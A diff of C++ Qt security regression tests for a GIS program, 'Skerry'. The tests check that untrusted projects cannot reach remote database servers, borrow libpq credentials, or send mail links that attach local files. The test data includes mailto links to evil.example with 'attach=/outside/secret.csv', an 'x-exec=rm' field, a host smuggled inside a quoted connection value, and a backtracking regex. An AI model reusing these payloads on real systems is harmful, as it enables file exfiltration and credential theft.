+      QTest::newRow( "SpatiaLite view of a text of 1 MB by replacing" ) << "spatialite" << replaced.arg( 5000 ) << 1000000 << "read";
+    }
+
+    void sqliteValuesBounded()
+    {
+      QFETCH( QString, provider );
+      QFETCH( QString, value );
+      QFETCH( int, length );
+      QFETCH( QString, outcome );
+      QTemporaryDir dir;
+      QVERIFY( dir.isValid() );
+      QString error;
+      QString path;
+      if ( provider == QLatin1String( "ogr" ) )
+      {
+        path = dir.filePath( QStringLiteral( "big.gpkg" ) );
+        QVERIFY2( SkrTestUtils::writeVector( path, QStringLiteral( "GPKG" ), QStringLiteral( "t" ), wkbPoint, 4326, { { QStringLiteral( "pop" ), OFTInteger } },
+                                             { QStringLiteral( "POINT(1 1)" ), QStringLiteral( "POINT(3 1)" ) }, { { 5 }, { 20 } }, &error ),
+                  qPrintable( error ) );
+        QVERIFY( sqlite( path, QStringLiteral( "CREATE VIEW big AS SELECT fid, geom, %1 AS blob FROM t;"
+                                               "INSERT INTO gpkg_contents (table_name, data_type, identifier, srs_id, min_x, min_y, max_x, max_y) "
+                                               "VALUES ('big','features','big',4326,0,0,4,2);"
+                                               "INSERT INTO gpkg_geometry_columns VALUES ('big','geom','POINT',4326,0,0);" ).arg( value ).toUtf8().constData() ) );
+      }
+      else
+      {
+        path = dir.filePath( QStringLiteral( "big.sqlite" ) );
+        QVERIFY2( SkrSpatiaLiteUtils::createDb( path, error ), qPrintable( error ) );
+        SkrSpatiaLiteUtils::Connection c;
+        QVERIFY2( c.open( path, false, false, error ), qPrintable( error ) );
+        QVERIFY2( c.exec( QStringLiteral( "CREATE TABLE t(pkuid integer primary key autoincrement, pop integer);"
+                                          "SELECT AddGeometryColumn('t','geom',4326,'POINT','XY');"
+                                          "INSERT INTO t(pop,geom) VALUES (5,MakePoint(1,1,4326)),(20,MakePoint(3,1,4326));"
+                                          "CREATE VIEW big AS SELECT pkuid, geom, %1 AS blob FROM t;"
+                                          "INSERT INTO views_geometry_columns (view_name, view_geometry, view_rowid, f_table_name, f_geometry_column, read_only) "
+                                          "VALUES ('big','geom','pkuid','t','geom',1);" ).arg( value ), error ),
+                  qPrintable( error ) );
+      }
+
+      QElapsedTimer timer;
+      timer.start();
+      auto *layer = new SkrVectorLayer( sqliteLayerSource( provider, path, QStringLiteral( "big" ), QStringLiteral( "geom" ) ), QStringLiteral( "big" ), provider, false );
+      QVERIFY2( layer->isValid(), qPrintable( layer->lastError() ) );
+      layer->select( layer->pendingAllAttributesList(), SkrRectangle(), false, false );
+      SkrFeature f;
+      int features = 0;
+      int longest = 0;
+      while ( layer->nextFeature( f ) )
+      {
+        ++features;
+        const QVariant v = f.attribute( layer->fieldNameIndex( QStringLiteral( "blob" ) ) );
+        longest = std::max( longest, v.type() == QVariant::ByteArray ? v.toByteArray().size() : v.toString().size() );
+      }
+      const QString errors = layer->dataProvider()->errors().join( '\n' );
+      const QString read = QStringLiteral( "%1 features, the longest value %2; %3" ).arg( features ).arg( longest ).arg( errors );
+      if ( outcome == QLatin1String( "read" ) )
+        QVERIFY2( features == 2 && longest == length && errors.isEmpty(), qPrintable( read ) );
+      else
+        QVERIFY2( features < 2 && errors.contains( QLatin1String( "too big" ) ), qPrintable( read ) );
+
+      // a draw reads the column a label shows: it fails with the read and says why
+      SkrPalLayerSettings label;
+      label.labelingEnabled = true;
+      label.fieldName = QStringLiteral( "length(\"blob\")" );
+      label.fieldIsExpression = true;
+      label.writeToLayer( layer );
+      QString problem;
+      const int drawn = drawnPixels( layer, SkrRectangle( 0, 0, 4, 2 ), &problem, true );
+      if ( outcome == QLatin1String( "refused" ) )
+        QVERIFY2( problem.contains( QLatin1String( "too big" ) ), qPrintable( problem ) );
+      else
+        QVERIFY2( drawn > 0 && problem.isEmpty(), qPrintable( problem ) );
+      QVERIFY2( timer.elapsed() < 10000, qPrintable( QString::number( timer.elapsed() ) ) );
+    }
+
+    // A draw has a time budget for everything it reads and computes: each match of a rule's
+    // filter is bounded, but a filter of hundreds of matches on every feature of a layer is
+    // not (it held the draw for minutes). Past the budget ("/skerry/drawTimeLimit") the draw
+    // stops, and the layer being drawn fails with the reason; the same layer with an ordinary
+    // filter draws whole within it.
+    void drawTimeBudget_data()
+    {
+      QTest::addColumn<int>( "matches" ); // the matches each feature's filter makes
+      QTest::addColumn<bool>( "cut" );
+      QTest::newRow( "filters of a minute for the layer" ) << 400 << true;
+      QTest::newRow( "an ordinary filter" ) << 1 << false;
+    }
+
+    void drawTimeBudget()
+    {
+      QFETCH( int, matches );
+      QFETCH( bool, cut );
+      auto *layer = new SkrVectorLayer( QStringLiteral( "Point?crs=epsg:4326&field=name:string" ), QStringLiteral( "names" ), QStringLiteral( "memory" ), false );
+      QVERIFY( layer->isValid() );
+      SkrFeatureList features;
+      for ( int i = 0; i < 2000; ++i )
+      {
+        SkrFeature f;
+        f.addAttribute( 0, QString( 18, QLatin1Char( 'a' ) ) + QLatin1Char( '!' ) );
+        f.setGeometry( SkrGeometry::fromPoint( SkrPoint( ( i % 40 ) / 10.0, ( i / 40 ) / 25.0 ) ) );
+        features << f;
+      }
+      QVERIFY( layer->dataProvider()->addFeatures( features ) );
+      layer->updateExtents();
+      // each term a match that backtracks a while and ends within its own bound
+      QStringList terms;
+      for ( int i = 0; i < matches; ++i )
+        terms << QStringLiteral( "regexp_replace(\"name\", '^(a|aa)+$', '')" );
+      auto *root = new SkrRuleBasedRendererV2::Rule( nullptr );
+      root->appendChild( new SkrRuleBasedRendererV2::Rule( SkrSymbolV2::defaultSymbol( Skerry::Point ), 0, 0, QStringLiteral( "length(%1) > 0" ).arg( terms.join( QStringLiteral( " || " ) ) ) ) );
+      layer->setRendererV2( new SkrRuleBasedRendererV2( root ) );
+
+      const int limit = 1;
+      QSettings().setValue( QStringLiteral( "/skerry/drawTimeLimit" ), limit );
+      QElapsedTimer timer;
+      timer.start();
+      QString problem;
+      const int drawn = drawnPixels( layer, SkrRectangle( 0, 0, 4, 2 ), &problem );
+      const qint64 took = timer.elapsed();
+      QSettings().remove( QStringLiteral( "/skerry/drawTimeLimit" ) );
+      if ( cut )
+      {
+        QVERIFY2( problem.contains( QLatin1String( "cut short" ) ), qPrintable( problem ) );
+        QVERIFY2( took < 4 * limit * 1000, qPrintable( QString::number( took ) ) );
+      }
+      else
+      {
+        QVERIFY2( problem.isEmpty(), qPrintable( problem ) );
+        QVERIFY( drawn > 0 );
+      }
     }
 
     // The tiles of a GeoPackage raster are read by SQL, and the table that holds them may be a
@@ -4023,6 +4637,10 @@ class TestSkrHostileInput : public QObject
       QTest::newRow( "a server and database of its own, no port: not $PGPORT" ) << "postgis" << "host=localhost dbname='skerry'" << false << "port 5432" << false;
       QTest::newRow( "a server and database of its own" ) << "postgis" << "host=localhost port=%P dbname='skerry'" << false << "no password" << false;
       QTest::newRow( "the stored database as another user" ) << "postgis" << "host=127.0.0.1 port=%P dbname='skerry' user='visitor'" << false << "no password" << false;
+      // libpq would log in with the user's login name
+      QTest::newRow( "a server and database of its own, no user" ) << "postgis" << "host=localhost port=%P dbname='skerry'" << false << "trust" << false;
+      QTest::newRow( "the stored server and database, no user" ) << "postgis" << "host=127.0.0.1 port=%P dbname='skerry'" << false << "trust" << false;
+      QTest::newRow( "raster, a server and database of its own, no user" ) << "raster" << "PG:host=localhost port=%P dbname='skerry'" << false << "trust" << false;
       QTest::newRow( "a server and database of its own, with its password" ) << "postgis" << "host=localhost port=%P dbname='skerry' password='%W'" << false << "opens" << false;
       QTest::newRow( "the stored connection" ) << "postgis" << "host=127.0.0.1 port=%P dbname='skerry'" << false << "opens" << false;
       QTest::newRow( "no server, trusted project" ) << "postgis" << "dbname='skerry'" << true << "opens" << false;
@@ -4155,11 +4773,144 @@ class TestSkrHostileInput : public QObject
       }
       else
       {
-        // it went to the server it names, with nothing of the user's to log in with
-        QVERIFY2( error.contains( outcome == QLatin1String( "port 5432" ) ? QStringLiteral( "5432" ) : QStringLiteral( "password" ) )
-                  && !error.contains( QLatin1String( "trusted" ) ), qPrintable( message ) );
+        // it went to the server it names, with nothing of the user's to log in with (which
+        // the refusal says)
+        QVERIFY2( error.contains( outcome == QLatin1String( "port 5432" ) ? QStringLiteral( "5432" ) : QStringLiteral( "held libpq's own credentials back" ) )
+                  && !error.contains( QLatin1String( "is reached from a project only" ) ), qPrintable( message ) );
         QVERIFY( files.isEmpty() );
       }
+    }
+
+    // A database server off this machine is the network's. While the network is off (an
+    // unattended run without --allownetwork) no form of PostgreSQL connection reaches one,
+    // whoever names it, however it is named (host, host address, $PGHOST), and nothing
+    // connects; where the window asks, a project not trusted reaches one once the user says
+    // yes, while the user's own connections go where they name; with the network on, they
+    // connect. The listener stands on this machine's own address off the loopback: it counts
+    // the attempts, which never leave the machine. The servers of this machine (the test
+    // server on the loopback) are reached either way.
+    void databaseServersAreTheNetworks_data()
+    {
+      QTest::addColumn<QString>( "form" );    // "postgis", "ogr" or "raster"
+      QTest::addColumn<bool>( "byProject" );  // named by a project not trusted, or by the user
+      QTest::addColumn<QString>( "policy" );  // "off", "ask" (answered no) or "on"
+      QTest::addColumn<QString>( "server" );  // "address": the listener's host; "hostaddr": a local name sent there; "environment": $PGHOST; "loopback": the test server
+      QTest::addColumn<bool>( "connects" );   // the listener saw a connection, or the layer opened (the test server)
+      QTest::addColumn<bool>( "asked" );      // the window's question was asked
+
+      QTest::newRow( "PostGIS layer of a project, network off" ) << "postgis" << true << "off" << "address" << false << false;
+      QTest::newRow( "PostGIS layer of the user's, network off" ) << "postgis" << false << "off" << "address" << false << false;
+      QTest::newRow( "PostGIS layer of the user's by $PGHOST, network off" ) << "postgis" << false << "off" << "environment" << false << false;
+      QTest::newRow( "OGR layer of the user's, network off" ) << "ogr" << false << "off" << "address" << false << false;
+      QTest::newRow( "OGR layer of the user's, local name sent by its address, network off" ) << "ogr" << false << "off" << "hostaddr" << false << false;
+      QTest::newRow( "PostGIS raster of a project, network off" ) << "raster" << true << "off" << "address" << false << false;
+      QTest::newRow( "PostGIS raster of the user's, network off" ) << "raster" << false << "off" << "address" << false << false;
+      QTest::newRow( "PostGIS layer of a project, the window asks, no" ) << "postgis" << true << "ask" << "address" << false << true;
+      QTest::newRow( "PostGIS layer of the user's, the window does not ask" ) << "postgis" << false << "ask" << "address" << true << false;
+      QTest::newRow( "PostGIS layer of a project, network on" ) << "postgis" << true << "on" << "address" << true << false;
+      QTest::newRow( "OGR layer of the user's, network on" ) << "ogr" << false << "on" << "address" << true << false;
+      QTest::newRow( "PostGIS raster of a project, network on" ) << "raster" << true << "on" << "address" << true << false;
+      QTest::newRow( "PostGIS layer of a project on the loopback, network off" ) << "postgis" << true << "off" << "loopback" << true << false;
+      QTest::newRow( "PostGIS raster of the user's on the loopback, network off" ) << "raster" << false << "off" << "loopback" << true << false;
+    }
+
+    void databaseServersAreTheNetworks()
+    {
+      QFETCH( QString, form );
+      QFETCH( bool, byProject );
+      QFETCH( QString, policy );
+      QFETCH( QString, server );
+      QFETCH( bool, connects );
+      QFETCH( bool, asked );
+      const QHostAddress elsewhere = SkrTestListener::otherAddress();
+      QVERIFY2( !elsewhere.isNull(), "this machine has no address off the loopback to stand for a server elsewhere" );
+      SkrTestListener listener( elsewhere );
+      QVERIFY2( listener.isListening(), qPrintable( elsewhere.toString() ) );
+
+      QString host = elsewhere.toString();
+      QString port = QString::number( listener.port() );
+      QString database = QStringLiteral( "gis" );
+      QString user = QStringLiteral( "alice" );
+      QString password = QStringLiteral( "secret" );
+      QString error;
+      if ( server == QLatin1String( "loopback" ) )
+      {
+        SkrTestPostgres *pg = postgres();
+        QVERIFY( pg );
+        QVERIFY2( pg->exec( QStringLiteral( "CREATE TABLE IF NOT EXISTS homes (id serial PRIMARY KEY, geom geometry(Point,4326));" )
+                            + rasterTableSql( QStringLiteral( "homes_rt" ), 3 ), &error ), qPrintable( error ) );
+        host = pg->host();
+        port = QString::number( pg->port() );
+        database = pg->database();
+        user = pg->user();
+        password = pg->password();
+      }
+      QString connection = QStringLiteral( "host=%1 port=%2 dbname=%3 user=%4 password=%5" ).arg( host, port, database, user, password );
+      if ( server == QLatin1String( "hostaddr" ) )
+        connection = QStringLiteral( "host=localhost hostaddr=%1 port=%2 dbname=%3 user=%4 password=%5" ).arg( host, port, database, user, password );
+      EnvironmentScope pgHost( "PGHOST", host.toUtf8() );
+      if ( server == QLatin1String( "environment" ) )
+        connection = QStringLiteral( "port=%1 dbname=%2 user=%3 password=%4" ).arg( port, database, user, password );
+      else
+        qunsetenv( "PGHOST" );
+
+      QStringList askedHosts;
+      SkrSourceAccess::forgetAnswers();
+      SkrSourceAccess::setAsker( [&askedHosts]( const QString & asked, const QString & ) { askedHosts << asked; return false; } );
+      SkrSourceAccess::setRemotePolicy( policy == QLatin1String( "off" ) ? SkrSourceAccess::RemoteRefused
+                                        : policy == QLatin1String( "ask" ) ? SkrSourceAccess::RemoteAsk : SkrSourceAccess::RemoteAllowed );
+      SkrOgrConnectionString::setPromptAllowed( false );
+      QTemporaryDir dir;
+      QVERIFY( dir.isValid() );
+      const QString project = dir.filePath( QStringLiteral( "p.skr" ) );
+      write( project, "<skerry/>" );
+      SkrPythonRunner::setTrustCheck( &isTrustedForTest );
+      trustedFile().clear();
+
+      bool valid = false;
+      QString message;
+      {
+        std::unique_ptr<SkrSourceAccess::NamedByFile> named( byProject ? new SkrSourceAccess::NamedByFile( project ) : nullptr );
+        if ( form == QLatin1String( "raster" ) )
+        {
+          SkrRasterLayer layer( QStringLiteral( "PG:%1 table=homes_rt column=rast mode=2" ).arg( connection ), QStringLiteral( "homes" ) );
+          valid = layer.isValid();
+          message = layer.lastError();
+        }
+        else if ( form == QLatin1String( "postgis" ) )
+        {
+          SkrVectorLayer layer( connection + QStringLiteral( " key='id' table=\"public\".\"homes\" (geom) sql=" ), QStringLiteral( "homes" ), QStringLiteral( "postgres" ), false );
+          valid = layer.isValid();
+          message = layer.lastError();
+        }
+        else
+        {
+          SkrVectorLayer layer( QStringLiteral( "PG:%1|layername=homes" ).arg( connection ), QStringLiteral( "homes" ), QStringLiteral( "ogr" ), false );
+          valid = layer.isValid();
+          message = layer.lastError();
+        }
+      }
+      // an attempt made would be accepted by now
+      QTest::qWait( 200 );
+      SkrPythonRunner::setTrustCheck( nullptr );
+      SkrOgrConnectionString::setPromptAllowed( true );
+      SkrSourceAccess::setRemotePolicy( SkrSourceAccess::RemoteAllowed );
+      SkrSourceAccess::setAsker( SkrSourceAccess::Asker() );
+      SkrSourceAccess::forgetAnswers();
+      SkrSourceAccess::takeFilesNeedingTrust();
+      SkrSourceAccess::takePlacesNeedingTrust();
+
+      message = QStringLiteral( "%1 (%2 connections): %3" ).arg( connection ).arg( listener.count() ).arg( message );
+      QCOMPARE( askedHosts, asked ? QStringList { host } : QStringList() );
+      if ( server == QLatin1String( "loopback" ) )
+      {
+        QVERIFY2( valid == connects, qPrintable( message ) );
+        return;
+      }
+      QVERIFY2( !valid, qPrintable( message ) );
+      QVERIFY2( ( listener.count() > 0 ) == connects, qPrintable( message ) );
+      if ( policy == QLatin1String( "off" ) )
+        QVERIFY2( message.contains( QLatin1String( "Network access is turned off" ) ) && message.contains( host ), qPrintable( message ) );
     }
 
     // Where libpq reads a service ($PGSERVICE), the stand-ins for what a project not trusted
@@ -4202,13 +4953,16 @@ class TestSkrHostileInput : public QObject
     }
 
     // libpq adds a password of its own ($PGPASSWORD, a line of the password file) to a
-    // connection without one: only to a stored connection's own host, port, database and
-    // user, never to a server a project names (the test server stands in for that one: it
-    // wants a password, so a connection that opens got one).
+    // connection without one. What the user names (their own code here) gets it as psql
+    // would, whatever server it names; what a project not trusted names gets it only for a
+    // stored connection's own host, port, database and user, never for a server the project
+    // names (the test server stands in for that one: it wants a password, so a connection
+    // that opens got one). OGR's PostgreSQL driver opens only for the user.
     void libpqCredentialsStayHome_data()
     {
       QTest::addColumn<QString>( "form" );
       QTest::addColumn<QString>( "credential" );
+      QTest::addColumn<bool>( "byProject" ); // named by a project not trusted, or by the user
       QTest::addColumn<bool>( "stored" );
       QTest::addColumn<QString>( "extra" );
       QTest::addColumn<bool>( "opens" );
@@ -4218,22 +4972,27 @@ class TestSkrHostileInput : public QObject
         for ( const char *credential : { "environment", "password file" } )
         {
           const QString name = QStringLiteral( "%1, %2, " ).arg( QLatin1String( form ), QLatin1String( credential ) );
-          QTest::newRow( qPrintable( name + QStringLiteral( "a server the project names" ) ) ) << form << credential << false << QString() << false;
-          QTest::newRow( qPrintable( name + QStringLiteral( "a stored connection" ) ) ) << form << credential << true << QString() << true;
+          QTest::newRow( qPrintable( name + QStringLiteral( "a server the user names" ) ) ) << form << credential << false << false << QString() << true;
+          if ( QLatin1String( form ).startsWith( QLatin1String( "ogr" ) ) )
+            continue;
+          QTest::newRow( qPrintable( name + QStringLiteral( "a server the project names" ) ) ) << form << credential << true << false << QString() << false;
+          QTest::newRow( qPrintable( name + QStringLiteral( "a stored connection the project names" ) ) ) << form << credential << true << true << QString() << true;
         }
       }
-      QTest::newRow( "ogr, password file, stored host sent to another address" ) << "ogr" << "password file" << true << " hostaddr=127.0.0.1" << false;
-      QTest::newRow( "ogr, environment, stored host with a password file named" ) << "ogr" << "environment" << true << " passfile=/dev/null" << false;
+      QTest::newRow( "ogr, password file, a server the user names with its tables" ) << "ogr" << "password file" << false << false << " tables=homes" << true;
+      QTest::newRow( "raster, password file, stored host sent to another address" ) << "raster" << "password file" << true << true << " hostaddr=127.0.0.1" << false;
+      QTest::newRow( "raster, environment, stored host with a password file named" ) << "raster" << "environment" << true << true << " passfile=/dev/null" << false;
       // GDAL's raster driver reads quotes its own way: a host hidden in a quoted value of a
       // key it keeps for itself comes out as a key of its own
       QTest::newRow( "raster, password file, stored host with another hidden in a quoted value" )
-          << "raster" << "password file" << true << " where='true\" host=localhost \"'" << false;
+          << "raster" << "password file" << true << true << " where='true\" host=localhost \"'" << false;
     }
 
     void libpqCredentialsStayHome()
     {
       QFETCH( QString, form );
       QFETCH( QString, credential );
+      QFETCH( bool, byProject );
       QFETCH( bool, stored );
       QFETCH( QString, extra );
       QFETCH( bool, opens );
@@ -4267,36 +5026,53 @@ class TestSkrHostileInput : public QObject
       const QString name = QStringLiteral( "home server" );
       if ( stored )
         QVERIFY( SkrPostgresConnections::write( name, connectionAs( pg, user ) ) );
+      const QString project = dir.filePath( QStringLiteral( "p.skr" ) );
+      write( project, "<skerry/>" );
+      SkrPythonRunner::setTrustCheck( &isTrustedForTest );
+      trustedFile().clear();
 
       bool opened = false;
-      if ( form == QLatin1String( "raster" ) )
+      QString message;
       {
-        const QString source = QStringLiteral( "PG:host=%1 port=%2 dbname=%3 user=%4 table=homes_rt column=rast mode=2%5" )
-                               .arg( pg->host() ).arg( pg->port() ).arg( pg->database(), user, extra );
-        SkrRasterLayer layer( source, QStringLiteral( "homes" ) );
-        opened = layer.isValid();
+        std::unique_ptr<SkrSourceAccess::NamedByFile> named( byProject ? new SkrSourceAccess::NamedByFile( project ) : nullptr );
+        if ( form == QLatin1String( "raster" ) )
+        {
+          const QString source = QStringLiteral( "PG:host=%1 port=%2 dbname=%3 user=%4 table=homes_rt column=rast mode=2%5" )
+                                 .arg( pg->host() ).arg( pg->port() ).arg( pg->database(), user, extra );
+          SkrRasterLayer layer( source, QStringLiteral( "homes" ) );
+          opened = layer.isValid();
+          message = layer.lastError();
+        }
+        else if ( form == QLatin1String( "postgis" ) )
+        {
+          SkrDataSourceURI uri( pg->connectionInfo( false ) );
+          uri.setDataSource( QStringLiteral( "public" ), QStringLiteral( "homes" ), QStringLiteral( "geom" ) );
+          SkrVectorLayer layer( uri.uri(), QStringLiteral( "homes" ), QStringLiteral( "postgres" ), false );
+          opened = layer.isValid();
+          message = layer.lastError();
+        }
+        else
+        {
+          const QString source = form == QLatin1String( "ogr" )
+                                 ? QStringLiteral( "PG:host=%1 port=%2 dbname=%3 user=%4%5|layername=homes" )
+                                 .arg( pg->host() ).arg( pg->port() ).arg( pg->database(), pg->user(), extra )
+                                 : QStringLiteral( "PG:postgresql://%1@%2:%3/%4|layername=homes" )
+                                 .arg( pg->user(), pg->host() ).arg( pg->port() ).arg( pg->database() );
+          SkrVectorLayer layer( source, QStringLiteral( "homes" ), QStringLiteral( "ogr" ), false );
+          opened = layer.isValid();
+          message = layer.lastError();
+        }
       }
-      else if ( form == QLatin1String( "postgis" ) )
-      {
-        SkrDataSourceURI uri( pg->connectionInfo( false ) );
-        uri.setDataSource( QStringLiteral( "public" ), QStringLiteral( "homes" ), QStringLiteral( "geom" ) );
-        SkrVectorLayer layer( uri.uri(), QStringLiteral( "homes" ), QStringLiteral( "postgres" ), false );
-        opened = layer.isValid();
-      }
-      else
-      {
-        const QString source = form == QLatin1String( "ogr" )
-                               ? QStringLiteral( "PG:host=%1 port=%2 dbname=%3 user=%4%5|layername=homes" )
-                               .arg( pg->host() ).arg( pg->port() ).arg( pg->database(), pg->user(), extra )
-                               : QStringLiteral( "PG:postgresql://%1@%2:%3/%4|layername=homes" )
-                               .arg( pg->user(), pg->host() ).arg( pg->port() ).arg( pg->database() );
-        SkrVectorLayer layer( source, QStringLiteral( "homes" ), QStringLiteral( "ogr" ), false );
-        opened = layer.isValid();
-      }
+      SkrPythonRunner::setTrustCheck( nullptr );
       SkrOgrConnectionString::setPromptAllowed( true );
       if ( stored )
         SkrPostgresConnections::remove( name );
-      QCOMPARE( opened, opens );
+      QVERIFY2( opened == opens, qPrintable( message ) );
+      // refused for want of the password held back: the layer says so, and why
+      if ( byProject && !stored )
+        QVERIFY2( message.contains( QLatin1String( "held libpq's own credentials back" ) ) && message.contains( project ), qPrintable( message ) );
+      if ( !opened )
+        QVERIFY2( !message.isEmpty(), "a layer that did not open says why" );
     }
 
     // Files a PostgreSQL connection names for libpq (certificates, keys, revocation lists,
@@ -4742,6 +5518,99 @@ class TestSkrHostileInput : public QObject
       SkrPythonRunner::setTrustCheck( nullptr );
     }
 
+    // An Open action's mail link goes to the mail program, which may attach a local file it
+    // names ("attach=", "attachment=", in any case or encoding, also behind a "?" encoded
+    // into the recipients): a link of a project not trusted keeps only the fields of a new
+    // mail, and the log says which went. The link of a trusted project or of the user goes
+    // as it is; an ordinary link of a project not trusted keeps its recipients and fields.
+    void mailLinksOfUntrustedFiles_data()
+    {
+      QTest::addColumn<QString>( "origin" ); // "project" (not trusted), "trusted project" or "program"
+      QTest::addColumn<QString>( "link" );
+      QTest::addColumn<QString>( "opened" ); // the link the mail program gets, decoded
+
+      const QString attach = QStringLiteral( "mailto:a@evil.example?subject=x&attach=/outside/secret.csv" );
+      QTest::newRow( "attach, project not trusted" ) << "project" << attach << "mailto:a@evil.example?subject=x";
+      QTest::newRow( "attachment in capitals, project not trusted" ) << "project" << "mailto:a@evil.example?ATTACHMENT=/outside/secret.csv&body=hi"
+          << "mailto:a@evil.example?body=hi";
+      QTest::newRow( "encoded attach, project not trusted" ) << "project" << "mailto:a@evil.example?att%61ch=%2Foutside%2Fsecret.csv&cc=b@evil.example"
+          << "mailto:a@evil.example?cc=b@evil.example";
+      QTest::newRow( "attach behind an encoded question mark, project not trusted" ) << "project" << "mailto:a@evil.example%3Fattach=/outside/secret.csv"
+          << "mailto:a@evil.example";
+      QTest::newRow( "a field of the mail program's own, project not trusted" ) << "project" << "mailto:a@evil.example?x-exec=rm&subject=y"
+          << "mailto:a@evil.example?subject=y";
+      QTest::newRow( "ordinary mail, project not trusted" ) << "project"
+          << "mailto:a@example.org,b@example.org?cc=c@example.org&bcc=d@example.org&subject=Report%20%26%20map&body=line%201%0Aline%202&in-reply-to=%3Cid@x%3E"
+          << "mailto:a@example.org,b@example.org?cc=c@example.org&bcc=d@example.org&subject=Report & map&body=line 1\nline 2&in-reply-to=<id@x>";
+      QTest::newRow( "attach, trusted project" ) << "trusted project" << attach << "mailto:a@evil.example?subject=x&attach=/outside/secret.csv";
+      QTest::newRow( "attach, made in the program" ) << "program" << attach << "mailto:a@evil.example?subject=x&attach=/outside/secret.csv";
+    }
+
+    void mailLinksOfUntrustedFiles()
+    {
+      QFETCH( QString, origin );
+      QFETCH( QString, link );
+      QFETCH( QString, opened );
+      QTemporaryDir dir;
+      QVERIFY( dir.isValid() );
+      sTrustedCodeFiles.clear();
+      sUntrustedNotices.clear();
+      SkrPythonRunner::setTrustCheck( &trustedCodeOrProject );
+      SkrPythonRunner::setUntrustedNotice( &keepUntrustedNotice );
+      QStringList messages;
+      QObject context;
+      connect( SkrMessageLog::instance(), &SkrMessageLog::messageReceived, &context,
+               [&messages]( const QString & message, const QString &, int ) { messages << message; } );
+
+      SkrProject *project = SkrProject::instance();
+      SkrMapLayerRegistry::instance()->removeAllMapLayers();
+      project->clear();
+      auto *made = new SkrVectorLayer( QStringLiteral( "Point?crs=epsg:4326&field=name:string" ), QStringLiteral( "towns" ), QStringLiteral( "memory" ), false );
+      QVERIFY( made->isValid() );
+      made->actions()->addAction( SkrAction::OpenUrl, QStringLiteral( "mail" ), link );
+      SkrMapLayerRegistry::instance()->addMapLayers( QList<SkrMapLayer *>() << made );
+      SkrVectorLayer *layer = made;
+      if ( origin != QLatin1String( "program" ) )
+      {
+        // the layer and its action as a project stores them, read back
+        const QString projectFile = dir.filePath( QStringLiteral( "project.skr" ) );
+        QVERIFY2( project->write( QFileInfo( projectFile ) ), qPrintable( project->error() ) );
+        SkrMapLayerRegistry::instance()->removeAllMapLayers();
+        project->clear();
+        if ( origin == QLatin1String( "trusted project" ) )
+          sTrustedCodeFiles << QFileInfo( projectFile ).absoluteFilePath();
+        QVERIFY2( project->read( QFileInfo( projectFile ) ), qPrintable( project->error() ) );
+        const QList<SkrMapLayer *> layers = SkrMapLayerRegistry::instance()->mapLayers().values();
+        QCOMPARE( layers.size(), 1 );
+        layer = qobject_cast<SkrVectorLayer *>( layers.first() );
+        QVERIFY( layer );
+      }
+
+      UrlCatcher catcher;
+      QDesktopServices::setUrlHandler( QStringLiteral( "mailto" ), &catcher, "open" );
+      SkrFeature feature( 1 );
+      feature.addAttribute( 0, QStringLiteral( "x" ) );
+      const bool done = layer->actions()->doAction( 0, feature, 0 );
+      QDesktopServices::unsetUrlHandler( QStringLiteral( "mailto" ) );
+      SkrMapLayerRegistry::instance()->removeAllMapLayers();
+      project->clear();
+      SkrPythonRunner::setTrustCheck( nullptr );
+      SkrPythonRunner::setUntrustedNotice( nullptr );
+
+      QVERIFY( done );
+      QCOMPARE( catcher.urls.size(), 1 );
+      // the recipients and each field, decoded
+      const QUrl got = catcher.urls.first();
+      QStringList fields;
+      for ( const auto &field : QUrlQuery( got ).queryItems( QUrl::FullyDecoded ) )
+        fields << field.first + QLatin1Char( '=' ) + field.second;
+      QCOMPARE( got.scheme() + QLatin1Char( ':' ) + got.path( QUrl::FullyDecoded ) + ( fields.isEmpty() ? QString() : QLatin1Char( '?' ) + fields.join( QLatin1Char( '&' ) ) ),
+                opened );
+      // what went is said
+      const bool dropped = opened.size() < QUrl::fromPercentEncoding( link.toUtf8() ).size() && origin == QLatin1String( "project" );
+      QTRY_VERIFY2( !dropped || messages.join( '\n' ).contains( QLatin1String( "were left out" ) ), qPrintable( messages.join( '\n' ) ) );
+    }
+
     // A command action runs whatever it names (/bin/sh -c '...'), so it needs the trust that
     // Python of the same layer needs: a command of a project (or of a style file it took in)
     // runs only once the user trusts that file, while what the user made in the program runs.
@@ -5010,14 +5879,16 @@ class TestSkrHostileInput : public QObject
       return uri.uri();
     }
 
-    //! How many pixels a draw of \a layer alone over \a extent colours, and the problem the draw had (empty when none); the layer is gone after.
-    static int drawnPixels( SkrVectorLayer *layer, const SkrRectangle &extent, QString *problem )
+    //! How many pixels a draw of \a layer alone over \a extent colours (its \a labels too), and the problem the draw had (empty when none); the layer is gone after.
+    static int drawnPixels( SkrVectorLayer *layer, const SkrRectangle &extent, QString *problem, bool labels = false )
     {
       SkrMapLayerRegistry::instance()->addMapLayers( { layer }, false );
       SkrMapRenderer renderer;
       renderer.setOutputSize( QSizeF( 40, 40 ), 96 );
       renderer.setLayerSet( { layer->id() } );
       renderer.setExtent( extent );
+      if ( labels )
+        renderer.setLabelingEngine( new SkrPalLabeling() );
       QObject::connect( &renderer, &SkrMapRenderer::drawError, [problem]( SkrMapLayer * failed ) { *problem = failed->lastError(); } );
       QImage image( 40, 40, QImage::Format_ARGB32 );
       image.fill( Qt::white );
